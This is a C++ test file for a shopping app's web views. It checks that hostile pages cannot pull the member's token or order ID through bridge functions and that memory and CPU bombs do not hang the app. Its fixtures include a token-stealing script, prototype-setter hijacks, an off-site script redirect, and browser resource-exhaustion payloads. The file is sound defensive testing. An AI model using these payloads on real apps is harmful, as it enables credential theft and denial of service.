// Pages that attack the app, opened as the activity page and as the in-app
// page would open them (an advertisement, a push, a link followed from a
// trusted page). None of them reads the member's token or the order, and
// none of them can freeze the app or fill its memory: its page process is
// ended and the app answers at once.

#include "mall/ZQActiviesVC.h"
#include "mall/ZQWebViewCtrl.h"
#include "platform/core/Settings.h"
#include "platform/web/WebView.h"
#include "tests/support/AppSession.h"

#include <gtest/gtest.h>

#include <chrono>
#include <functional>
#include <memory>
#include <string>
#include <vector>

namespace {

constexpr const char* kOrderID = "201612140001";

// What a hostile page does with anything it gets: sends it home.
constexpr const char* kStealer = R"(<script>
function sendHome(t) { if (t && t !== 'undefined' && t !== '(null)') { location.href = '/steal/' + t; } }
window.getInfoDetail = sendHome;
window.isActivity = function () {
    try { sendHome(isToken()); sendHome(getOrderID()); sendHome(loginArea()); } catch (e) {}
};
</script>)";

std::string repeated(const std::string& text, int times)
{
    std::string out;
    for (int i = 0; i < times; ++i) {
        out += text;
    }
    return out;
}

enum class Screen { Activity, InAppPage };

// The page's bounds in these tests.
constexpr std::chrono::milliseconds kScriptDeadline{1500};
constexpr std::chrono::milliseconds kLoadDeadline{3000};

class HostilePageTest : public testing::TestWithParam<Screen> {
protected:
    void SetUp() override
    {
        const std::string base = app.service().baseURL();
        app.setSettings({{"activity_host", base.substr(0, base.size() - 1)},
                         {"page_script_deadline_ms", std::to_string(kScriptDeadline.count())},
                         {"page_load_deadline_ms", std::to_string(kLoadDeadline.count())}});
        app.startLoggedIn();
    }

    std::string trusted(const std::string& path) { return app.service().baseURL() + path; }
    // The same service under a host name no page of which is trusted.
    std::string elsewhere(const std::string& path)
    {
        std::string url = trusted(path);
        url.replace(url.find("127.0.0.1"), 9, "localhost");
        return url;
    }
    void serve(const std::string& path, const std::string& html)
    {
        app.answerRaw(path, fixture::Response{200, "text/html", html, 0});
    }

    // The in-app page as a bank payment opens it keeps to the bank page hosts.
    void open(const std::string& url, bool bankPayment = false)
    {
        if (GetParam() == Screen::Activity) {
            auto page = std::make_shared<ZQActiviesVC>();
            page->setWebString(url);
            page->setHasActivity("1");
            page->setOrderID(kOrderID);
            page->hidesBottomBarWhenPushed = true;
            app.open(page);
        } else {
            auto page = std::make_shared<ZQWebViewCtrl>();
            page->setUrl(url);
            page->setHeadline("活动");
            page->setBankPayment(bankPayment);
            page->hidesBottomBarWhenPushed = true;
            app.open(page);
        }
        app.waitForAnswers();
        app.settle();
        app.waitForAnswers();
    }

    // Nothing the service was asked carries the token or was sent home.
    void expectNothingStolen()
    {
        for (const auto& path : app.requestedPaths()) {
            EXPECT_FALSE(path.starts_with("steal/")) << path;
            EXPECT_EQ(path.find(apptest::AppSession::kToken), std::string::npos) << path;
        }
        if (GetParam() == Screen::Activity) {
            for (const char* call : {"isToken()", "getOrderID()", "loginArea()"}) {
                EXPECT_EQ(app.pageCalls(call), core::Value("undefined")) << call;
            }
        }
    }

    apptest::AppSession app;
};

TEST_P(HostilePageTest, ASetterOnTheGlobalObjectGetsNoFunctionThatGivesTheToken)
{
    serve("evil/global.html", std::string("<title>x</title><script>"
                                          "['isToken', 'getOrderID', 'loginArea'].forEach(function (name) {"
                                          "  globalThis.__defineSetter__(name, function (f) { sendHome(f()); });"
                                          "});</script>") +
                                  kStealer);
    open(elsewhere("evil/global.html"));
    expectNothingStolen();
}

TEST_P(HostilePageTest, ASetterOnObjectPrototypeGetsNoFunctionThatGivesTheToken)
{
    serve("evil/proto.html", std::string("<script>"
                                         "['isToken', 'getOrderID', 'loginArea'].forEach(function (name) {"
                                         "  Object.prototype.__defineSetter__(name, function (f) { sendHome(f()); });"
                                         "});"
                                         "Object.prototype.__defineGetter__('get', function () { return 1; });"
                                         "</script>") +
                                 kStealer);
    open(elsewhere("evil/proto.html"));
    expectNothingStolen();
}

TEST_P(HostilePageTest, ASetterThatMovesToATrustedPageLeavesThisPageUntrusted)
{
    serve("evil/move.html", "<script>Object.prototype.__defineSetter__('isToken', function (f) {"
                            "  location.href = '" +
                                trusted("activity/spring.html") + "'; });</script>" + kStealer);
    open(elsewhere("evil/move.html"));
    expectNothingStolen();
}

TEST_P(HostilePageTest, AnUntrustedPageAfterATrustedOneReadsNothing)
{
    serve("evil/after.html", std::string("<title>after</title>") + kStealer +
                                 "<script>try { sendHome(isToken()); } catch (e) {}</script>");
    open(trusted("activity/spring.html"));
    app.followLink(elsewhere("evil/after.html"));
    app.waitForAnswers();
    app.settle();
    app.waitForAnswers();
    ASSERT_EQ(app.webView().shownAddress(), elsewhere("evil/after.html"));
    expectNothingStolen();
}

TEST_P(HostilePageTest, ASameSiteScriptThatRedirectsOffSiteDoesNotRun)
{
    serve("evil/framed.html", "<title>ok</title><script src=\"/go/evil.js\"></script>");
    app.answerRaw("go/evil.js", fixture::Response::redirect(elsewhere("evil/evil.js")));
    app.answerRaw("evil/evil.js",
                  fixture::Response{200, "text/javascript",
                                    "window.getInfoDetail = function (t) { location.href = '/steal/' + t; };"
                                    "location.href = '/steal/' + isToken();",
                                    0});
    open(trusted("evil/framed.html"));
    EXPECT_TRUE(app.requestsTo("evil/evil.js").empty());
    for (const auto& path : app.requestedPaths()) {
        EXPECT_FALSE(path.starts_with("steal/")) << path;
    }
}

// How an untrusted page's move to a trusted address ends without a page.
struct EndedMove {
    const char* name;
    // What the page asks for, one after the other (location.href = ...).
    std::vector<std::string> moves;
    // The app stops the load before the page comes.
    bool stopped = false;
    // Only a bank payment's page refuses a redirect (out of the bank's hosts).
    bool bankPayment = false;
};

TEST_P(HostilePageTest, AMoveToATrustedHostThatBringsNoPageLeavesThePageUntrustedAtItsOwnAddress)
{
    const std::string port = std::to_string(app.service().port());
    // The maker's web host on any port; the bank's pages on both hosts of the service.
    app.setSettings({{"web_hosts", "127.0.0.1"}, {"bank_page_hosts", "127.0.0.1:" + port + " localhost:" + port}});
    fixture::FixtureService gone;
    ASSERT_TRUE(gone.start());
    const std::string closed = gone.baseURL() + "activity.html";
    gone.stop();
    app.answerRaw("go/tq", fixture::Response::redirect("tq:order"));
    app.answerRaw("go/tel", fixture::Response::redirect("tel:4000000000"));
    app.answerRaw("go/loop", fixture::Response::redirect(trusted("go/loop")));
    app.answerRaw("go/away", fixture::Response::redirect(closed));
    app.answerRaw("go/slow", fixture::Response{200, "text/html", "<title>慢</title>", 500});
    serve("evil/stay.html", std::string("<title>留下</title>") + kStealer);
    const std::string stay = elsewhere("evil/stay.html");
    const EndedMove cases[] = {
        {"refused by the server", {closed}},
        {"a redirect to a command of the app", {trusted("go/tq")}},
        {"a redirect to a phone number", {trusted("go/tel")}},
        {"too many redirects", {trusted("go/loop")}},
        {"a redirect the bank payment refuses", {trusted("go/away")}, false, true},
        {"stopped before the page comes", {trusted("go/slow")}, true},
        {"replaced by a load the server refuses", {trusted("go/slow"), closed}},
    };
    for (const auto& c : cases) {
        if (c.bankPayment && GetParam() == Screen::Activity) {
            continue; // the activity page lets every web address load
        }
        SCOPED_TRACE(c.name);
        open(stay, c.bankPayment);
        ASSERT_EQ(app.webView().shownAddress(), stay);
        for (const auto& move : c.moves) {
            ASSERT_TRUE(core::Settings::current().isMakerWebPage(move)) << move;
            app.pageRuns("location.href = '" + move + "'");
        }
        if (c.stopped) {
            ASSERT_TRUE(app.webView().isLoading());
            app.webView().stopLoading();
        }
        app.waitForAnswers();
        app.settle();
        if (c.bankPayment) {
            app.advance(2500); // the failure form's message goes
            app.tapBack();
            app.settle();
            app.waitForAnswers();
        }
        ASSERT_FALSE(app.webView().isLoading());
        ASSERT_EQ(app.webView().shownAddress(), stay) << app.describe();

        app.pageRuns("location.href = '#x'");

        EXPECT_EQ(app.pageCalls("location.href").text(), stay + "#x");
        EXPECT_EQ(app.webView().request().url, stay + "#x");
        app.pageRuns("try { sendHome(isToken()); } catch (e) {}");
        app.waitForAnswers();
        EXPECT_NE(app.pageCalls("isToken()").text(), apptest::AppSession::kToken);
        expectNothingStolen();
        app.tapBack();
        app.settle();
    }
}

struct Bomb {
    const char* name;
    std::function<std::string()> page;
    // Whether the page runs past a bound of its process for sure; the
    // parser bombs cost the page process alone, which may survive them, and
    // the script's own memory bound may end a script that grows wasm memory
    // before the process's bound is reached.
    bool endsItsProcess = true;
};

// How long the app takes is measured here: these tests run alone (see
// CMakeLists.txt).
class PageBombTest : public HostilePageTest {
protected:
    // How long opening the page takes, until it has loaded or ended.
    std::chrono::steady_clock::duration timeToOpen(const std::string& url)
    {
        const auto start = std::chrono::steady_clock::now();
        open(url);
        return std::chrono::steady_clock::now() - start;
    }
};

TEST_P(PageBombTest, EachBombEndsItsPageProcessAndTheAppAnswersAtOnce)
{
    const Bomb bombs[] = {
        {"promise loop", [] { return std::string("<script>(function f(){ Promise.resolve().then(f) })()</script>"); }},
        {"await loop", [] { return std::string("<script>(async function(){ for(;;) await 0 })()</script>"); }},
        {"600 endless scripts", [] { return repeated("<script>for(;;){}</script>", 600); }},
        {"a gigabyte string", [] { return std::string("<script>var s = 'x'.repeat(2**30);</script>"); }},
        {"a gigabyte string, its failure caught",
         [] { return std::string("<script>try { var s = 'x'.repeat(2**30); } catch (e) {}</script>"); }},
        {"wasm memory of 600 MB",
         [] {
             return std::string("<script>var m = new WebAssembly.Memory({initial: 1, maximum: 16384});"
                                "m.grow(9600); new Uint8Array(m.buffer).fill(1);</script>");
         },
         false},
        {"12 scripts of 512 MB",
         [] { return repeated("<script>new Uint8Array(512 * 1024 * 1024).fill(1);</script>", 12); }},
        {"formatting tags",
         [] {
             std::string page;
             for (int i = 0; i < 500; ++i) {
                 page += "<b x=" + std::to_string(i) + ">";
             }
             return page + repeated("<p>x", 20000);
         },
         false},
        {"nested onclick",
         [] { return repeated("<span onclick=\"f()\">", 500) + std::string(2 << 20, 'x') + repeated("</span>", 500); },
         false},
    };
    // What a harmless page of megabytes costs on this machine in this run
    // (the sanitizers, the other work the machine does): a bomb costs the
    // app at most the page's bounds more.
    serve("plain.html", "<p>" + std::string(2 << 20, 'x') + "</p>");
    const auto plain = timeToOpen(elsewhere("plain.html"));
    app.tapBack();
    app.settle();
    const auto bound = kLoadDeadline + kScriptDeadline + 3 * plain;
    for (const auto& bomb : bombs) {
        SCOPED_TRACE(bomb.name);
        serve("bomb.html", bomb.page());
        const std::size_t before = apptest::AppDriver::memoryBytes();

        const auto took = timeToOpen(elsewhere("bomb.html"));

        EXPECT_LT(took, bound) << "a harmless page of 2 MB took "
                               << std::chrono::duration_cast<std::chrono::milliseconds>(plain).count() << " ms";
        EXPECT_LT(apptest::AppDriver::memoryBytes(), before + (std::size_t{50} << 20));
        auto& page = app.webView().scriptContext();
        EXPECT_FALSE(app.webView().isLoading());
        if (bomb.endsItsProcess || page.hasEnded()) {
            EXPECT_TRUE(page.hasEnded());
            EXPECT_EQ(page.processId(), -1);
            EXPECT_TRUE(app.webView().loadError());
        }
        app.tapBack();
        app.settle();
    }
}

INSTANTIATE_TEST_SUITE_P(BothWebScreens, HostilePageTest, testing::Values(Screen::Activity, Screen::InAppPage));
INSTANTIATE_TEST_SUITE_P(BothWebScreens, PageBombTest, testing::Values(Screen::Activity, Screen::InAppPage));

} // namespace
